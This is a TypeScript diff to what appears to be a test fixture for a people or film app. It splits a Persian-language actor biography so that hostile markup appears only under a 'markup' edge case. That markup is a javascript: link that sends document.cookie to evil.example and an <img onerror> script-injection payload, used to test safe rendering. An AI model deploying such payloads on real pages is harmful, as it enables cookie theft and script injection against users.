@@ -12,8 +12,8 @@ export const NO_FAVORITE_FIELD_PERSON = 209;
 export const SLOW_PERSON = 208;
 export const SLOW_PERSON_DELAY_MS = 2000;
 
-/** The career's long biography: headings, a list, strong and emphasised words, a link to a script address, raw markup and CR LF line ends. */
-export const CAREER_BIOGRAPHY = [
+/** The career's long biography: headings, a list, strong and emphasised words and CR LF line ends. */
+const CAREER_BIOGRAPHY_LINES = [
   '# زندگی و کار',
   '',
   'هان سو-آ در **سئول** به دنیا آمد و از *نوجوانی* به بازیگری روی آورد.',
@@ -23,11 +23,18 @@ export const CAREER_BIOGRAPHY = [
   '',
   '- بهترین بازیگر زن جشنوارهٔ سئول',
   '- نامزد جایزهٔ **بکسانگ**',
+];
+
+/** The biography's ending under the `markup` edge case: a link to a script address and raw markup. */
+const HOSTILE_BIOGRAPHY_LINES = [
   '',
   'برای خواندن بیش‌تر [صفحهٔ رسمی او](javascript:location="https://evil.example/"+document.cookie) را ببینید.',
   '',
   '<img src=x onerror="alert(1)"> <b>پررنگ نیست</b> & "نقل‌قول"',
-].join('\r\n');
+];
+
+export const careerBiography = (markup: boolean) =>
+  [...CAREER_BIOGRAPHY_LINES, ...(markup ? HOSTILE_BIOGRAPHY_LINES : [])].join('\r\n');
 
 interface Work {
   id: number;
@@ -83,6 +90,8 @@ export function personInfo(
   origin: string,
   id: number,
   isFavorite: boolean,
+  /** With the `markup` edge case: the biography and the agency carry markup. */
+  markup = false,
 ): Record<string, unknown> | null {
   const p = personById(id);
   if (!p) return null;
@@ -113,13 +122,13 @@ export function personInfo(
   let works: Work[];
   if (id === CAREER_PERSON) {
     works = careerWorks(origin);
-    base.biography = CAREER_BIOGRAPHY;
+    base.biography = careerBiography(markup);
     base.background = extraImage(origin, 'backdrop', 9201);
     (base.attributes as unknown[]).push({
       title: 'حرفه',
       items: [
         { label: 'آغاز فعالیت', value: '۲۰۱۴' },
-        { label: 'آژانس', value: 'استودیو ماه <b>نو</b>' },
+        { label: 'آژانس', value: markup ? 'استودیو ماه <b>نو</b>' : 'استودیو ماه نو' },
       ],
     });
   } else if (id === CREW_PERSON) {
